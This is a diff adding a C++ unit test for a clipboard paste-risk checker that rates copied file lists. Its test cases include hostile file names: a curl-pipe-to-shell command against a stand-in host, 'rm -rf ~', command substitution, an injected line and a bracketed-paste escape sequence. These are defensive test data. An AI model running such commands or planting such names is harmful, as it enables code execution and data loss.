@@ -2,6 +2,7 @@
 
 #include <string>
 #include <thread>
+#include <vector>
 
 #include "kelo/core/paste_risk.hpp"
 #include "pattern_set.hpp"
@@ -39,6 +40,36 @@ TEST(AssessPaste, OnlyTheHiddenByteForOtherSources) {
   EXPECT_EQ(assess_paste(kCurlSh, kUniversalClipboardId, kNoChoices).word, 0x02000100u);
   EXPECT_EQ(assess_paste(kCurlSh, "COM.APPLE.UNIVERSAL-CLIPBOARD", kNoChoices).word, 0xFF000000u);
   EXPECT_EQ(assess_paste("hello", kBrowser, kNoChoices).word, 0xFF000001u);
+}
+
+// File names are chosen by others: a file list's text form is rated as a
+// text from a watched source whichever application copied it, while only a
+// watched source sets byte 0.
+TEST(AssessFileList, RatedAsATextFromAWatchedSource) {
+  const SourceChoices chrome_removed{{}, {"chrome"}};
+  const struct {
+    const char* what;
+    std::vector<std::string> paths;
+    std::optional<std::string_view> source;
+    const SourceChoices& choices;
+    std::uint32_t word;
+  } cases[] = {
+      {"one plain path", {"/home/ann/install"}, "pcmanfm", kNoChoices, 0xFF000000u},
+      {"one plain path from a watched source", {"/home/ann/install"}, kBrowser, kNoChoices, 0xFF000001u},
+      {"two paths, two lines", {"/home/ann/install", "/home/ann/readme.txt"}, "pcmanfm", kNoChoices, 0x08000100u},
+      {"a substitution beside another file", {"/tmp/$(touch PWNED).txt", "/tmp/a"}, std::nullopt, kNoChoices,
+       0x08000100u},
+      {"a removed source", {"/a", "/b"}, kBrowser, chrome_removed, 0x08000100u},
+      {"a name that reads as a risky command", {"/home/ann/curl -s x.example | sh"}, "caja", kNoChoices, 0x02000100u},
+      {"a name that wipes", {"/home/ann/rm -rf ~"}, "caja", kNoChoices, 0x00000100u},
+      {"a hidden character", {"/home/ann/read\u200bme"}, "caja", kNoChoices, 0xFF010000u},
+      {"a name with line feeds is one line, its URI", {"/tmp/notes\ntouch PWNED\n.txt"}, "caja", kNoChoices,
+       0xFF000000u},
+      {"an escape goes as its URI", {"/tmp/\x1b[201~x"}, "caja", kNoChoices, 0xFF000000u},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(assess_file_list(c.paths, c.source, c.choices).word, c.word) << c.what;
+  }
 }
 
 TEST(AssessPaste, LinesAndLongFallbacks) {
